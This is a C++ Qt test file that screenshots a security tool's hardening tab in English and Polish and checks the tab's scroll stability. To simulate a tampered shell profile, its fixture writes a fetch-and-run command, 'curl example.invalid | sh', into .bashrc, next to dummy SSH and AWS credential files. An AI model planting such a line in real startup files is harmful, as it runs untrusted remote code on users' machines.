// Under a real X server: the Identity & Hardening tab in the control-center window, filled from a
// real coordinator in a temporary home, in both languages, saved as PNG files to look at.
#include <gtest/gtest.h>

#include <QApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QImage>
#include <QScreen>
#include <QScrollArea>
#include <QScrollBar>

#include "views/HardeningAndIdentityViewFixture.h"
#include "views/QBTheme.h"
#include "views/controlcenter/ControlCenterView.h"

namespace qb {
namespace {

using View = HardeningAndIdentityView;

// Fills a temporary home with things for the tab to report, then either saves pictures of the
// window in two languages or watches the scroll position while the canary switch is flipped. The
// home is filled before a view is built. Two kinds of waiting work together: spin() runs the Qt
// event loop for a real stretch of time, which a window on an X server needs to be mapped and
// painted, while settle() runs what the coordinator posted. A picture needs both, in turn.
void spin(int ms) {
    QElapsedTimer clock;
    clock.start();
    while (clock.elapsed() < ms) QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
}

struct HardeningAndIdentityViewScreenshotTest : ::testing::Test, testing::HardeningViewFixture {
    void fillHome() {
        // Chrome's owner genuine, Firefox's unsigned.
        const std::string genuine = writeFile("opt/example/example-browser", "browser binary", 0755);
        writeFile("opt/vault-manager/vault-manager", "manager binary", 0755);
        CodeIdentityFacts good;
        good.isSigned = good.isValid = true;
        good.teamIdentifier = "A1B2C3";
        good.authority = "Developer ID Application: Example Corp";
        // Only this path gets facts; the other executable stays unknown to the fake identity and
        // so counts as unsigned.
        identity->facts[genuine] = good;
        auto vaults = coordinator->vaults.get();
        for (auto& v : vaults) {
            if (v.id == "browser.chrome") {
                v.appBundlePaths = {"~/opt/example/example-browser"};
                v.ownerMatcher.allowedTeamIDs = {"A1B2C3"};
            }
            if (v.id == "browser.firefox") {
                v.appBundlePaths = {"~/opt/vault-manager/vault-manager"};
                v.ownerMatcher.allowedTeamIDs = {"Z9Y8X7"};
            }
        }
        coordinator->vaults.set(vaults);
        writeFile(".ssh/id_ed25519", "KEY", 0600);
        writeFile(".ssh/config", "Host *\n  ForwardAgent yes\n", 0644);
        writeFile(".aws/credentials", "[default]", 0644);
        writeFile(".netrc", "machine example", 0600);
        writeFile(".bashrc", "alias ll='ls -l'");
        for (int i = 0; i < 12; ++i) writeFile(".config/autostart/app" + std::to_string(i) + ".desktop");
        coordinator->setCanaryTrapEnabled(true);
        rescan();  // the baseline
        // Exactly two things differ from the baseline: .bashrc has new content and updater.desktop
        // is new. The twelve app files were there before and do not count, hence "Mark 2 Changes
        // Reviewed" later. Fixed times keep the pictures independent of when the test runs.
        setModifiedAt(writeFile(".bashrc", "curl example.invalid | sh"), 1'900'000'000);
        setModifiedAt(writeFile(".config/autostart/updater.desktop"), 1'800'000'000);
        rescan();
    }

    // The whole window, tall enough for every card, grabbed from the screen.
    QImage shoot(ControlCenterView& window, const QString& name) {
        window.resize(1240, 1640);
        window.show();
        QElapsedTimer clock;
        clock.start();
        while (!window.isVisible() && clock.elapsed() < 10000) QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
        // The first spin lets the window appear, settle() applies the coordinator's updates, and
        // the second spin paints them before the grab.
        spin(300);
        settle();
        spin(200);
        const QImage image = window.grab().toImage();
        // QImage::save does not create directories.
        QDir().mkpath(QB_SCREENSHOT_DIR);
        image.save(QString(QB_SCREENSHOT_DIR) + "/" + name + ".png");
        return image;
    }
};

TEST_F(HardeningAndIdentityViewScreenshotTest, TheTabInBothLanguages) {
    ASSERT_EQ(QGuiApplication::platformName(), "xcb");
    fillHome();
    // Chosen before the window is built, so that tabView() is already the hardening tab when it is
    // cast below.
    coordinator->selectedTab.set(ControlCenterTab::hardening);
    settle();
    ControlCenterView window(ControlCenterContext{coordinator, signals.get(), harness.localization});
    auto* tab = dynamic_cast<HardeningAndIdentityView*>(window.tabView());
    ASSERT_NE(tab, nullptr);
    tab->hardenButton()->click();
    settle();
    const QImage english = shoot(window, "hardening-tab-en");
    // The grabbed image is in device pixels: at a ratio of 2 it measures 2480 by 3280.
    EXPECT_EQ(english.size(), QSize(1240, 1640) * english.devicePixelRatio());
    EXPECT_EQ(tab->canaryBadge()->text(), "ARMED");
    EXPECT_EQ(tab->markReviewedButton()->text(), "Mark 2 Changes Reviewed");

    setLanguage(AppLanguage::polish);
    shoot(window, "hardening-tab-pl");
    EXPECT_EQ(tab->canaryBadge()->text(), "UZBROJONA");
    EXPECT_EQ(tab->markReviewedButton()->text(), "Oznacz 2 zmiany jako sprawdzone");
}

// On a real X server: flipping the canary part-way down leaves the tab where the user scrolled it,
// with no card moved, after every repaint in between as well as at the end.
TEST_F(HardeningAndIdentityViewScreenshotTest, TheCanarySwitchLeavesTheTabWhereItWasScrolled) {
    ASSERT_EQ(QGuiApplication::platformName(), "xcb");
    fillHome();
    View& view = makeView();
    // Much lower than the 900 makeView() gives, so the cards overflow and there is something to
    // scroll.
    view.resize(1180, 560);
    spin(300);
    settle();
    QScrollBar* bar = view.scrollArea()->verticalScrollBar();
    ASSERT_GT(bar->maximum(), 300);
    bar->setValue(bar->maximum() / 2);
    spin(200);
    // Read back after the layout has come to rest; this is the position that must hold.
    const int value = bar->value();
    // Measured against the viewport, so a card pushed by a change of height above it is noticed
    // even when the scroll bar keeps its value.
    auto top = [&](QWidget* card) { return card->mapTo(view.scrollArea()->viewport(), QPoint(0, 0)).y(); };
    const int hardeningTop = top(view.hardeningCard());
    // fillHome() armed the canary, so the first flip turns it off and the second turns it on
    // again.
    for (int flip = 0; flip < 2; ++flip) {
        view.canarySwitch()->click();
        QElapsedTimer clock;
        clock.start();
        while (clock.elapsed() < 600) {
            harness.queue->drain();
            harness.settlePosture();
            QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
            EXPECT_EQ(bar->value(), value) << flip << " at " << clock.elapsed() << " ms";
            EXPECT_EQ(top(view.hardeningCard()), hardeningTop) << flip << " at " << clock.elapsed() << " ms";
            // Stops at the first mismatch, which would otherwise be reported again on every round
            // of the 600 ms.
            if (bar->value() != value || top(view.hardeningCard()) != hardeningTop) break;
        }
    }
}

}  // namespace
}  // namespace qb
